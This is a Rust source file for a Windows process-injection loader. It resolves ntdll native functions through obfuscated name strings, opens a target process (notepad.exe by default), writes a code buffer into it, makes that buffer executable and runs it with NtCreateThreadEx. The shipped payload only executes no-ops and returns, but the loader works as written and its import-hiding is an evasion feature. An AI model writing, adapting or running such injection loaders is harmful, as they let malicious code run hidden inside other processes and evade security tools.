//! Copies a code buffer into another process through the native API and
//! starts it with NtCreateThreadEx.

mod loader;

use loader::{Handle, Owned};
use std::ffi::c_void;
use std::ptr::null_mut;

type NtAlloc = unsafe extern "system" fn(Handle, *mut *mut c_void, usize, *mut usize, u32, u32) -> i32;
type NtWrite = unsafe extern "system" fn(Handle, *mut c_void, *const c_void, usize, *mut usize) -> i32;
type NtProtect = unsafe extern "system" fn(Handle, *mut *mut c_void, *mut usize, u32, *mut u32) -> i32;
type NtThread = unsafe extern "system" fn(*mut Handle, u32, *mut c_void, Handle, *mut c_void, *mut c_void, u32,
                                          usize, usize, usize, *mut c_void) -> i32;

const ALLOC: [u8; 23] = loader::veil(b"NtAllocateVirtualMemory");
const WRITE: [u8; 20] = loader::veil(b"NtWriteVirtualMemory");
const PROTECT: [u8; 22] = loader::veil(b"NtProtectVirtualMemory");
const THREAD: [u8; 16] = loader::veil(b"NtCreateThreadEx");

// Does nothing and returns.
const BODY: [u8; 6] = [0x90, 0x90, 0x90, 0x90, 0x90, 0xC3];

#[link(name = "kernel32")]
extern "system" {
    fn OpenProcess(access: u32, inherit: i32, pid: u32) -> Handle;
}

struct Native {
    alloc: NtAlloc,
    write: NtWrite,
    protect: NtProtect,
    thread: NtThread,
}

impl Native {
    fn bind() -> Option<Self> {
        Some(Native {
            alloc: loader::bind_veiled("ntdll.dll", &ALLOC)?,
            write: loader::bind_veiled("ntdll.dll", &WRITE)?,
            protect: loader::bind_veiled("ntdll.dll", &PROTECT)?,
            thread: loader::bind_veiled("ntdll.dll", &THREAD)?,
        })
    }

    unsafe fn run_in(&self, process: Handle, code: &[u8]) -> bool {
        let mut base = null_mut();
        let mut size = code.len();
        if (self.alloc)(process, &mut base, 0, &mut size, 0x3000, 0x04) < 0 {
            return false;
        }
        (self.write)(process, base, code.as_ptr().cast(), code.len(), null_mut());
        let mut old = 0;
        let mut at = base;
        (self.protect)(process, &mut at, &mut size, 0x20, &mut old);
        let mut thread: Handle = null_mut();
        (self.thread)(&mut thread, 0x1F_FFFF, null_mut(), process, base, null_mut(), 0, 0, 0, 0, null_mut()) >= 0
            && !Owned(thread).0.is_null()
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    let target = std::env::args().nth(1).unwrap_or_else(|| "notepad.exe".to_string());
    let (native, pid) = match (Native::bind(), loader::find_process(&target)) {
        (Some(n), Some(p)) => (n, p),
        _ => std::process::exit(1),
    };
    let process = Owned(unsafe { OpenProcess(0x1F_0FFF, 0, pid) });
    if process.valid() && unsafe { native.run_in(process.0, &BODY) } {
        return;
    }
    std::process::exit(1);
}
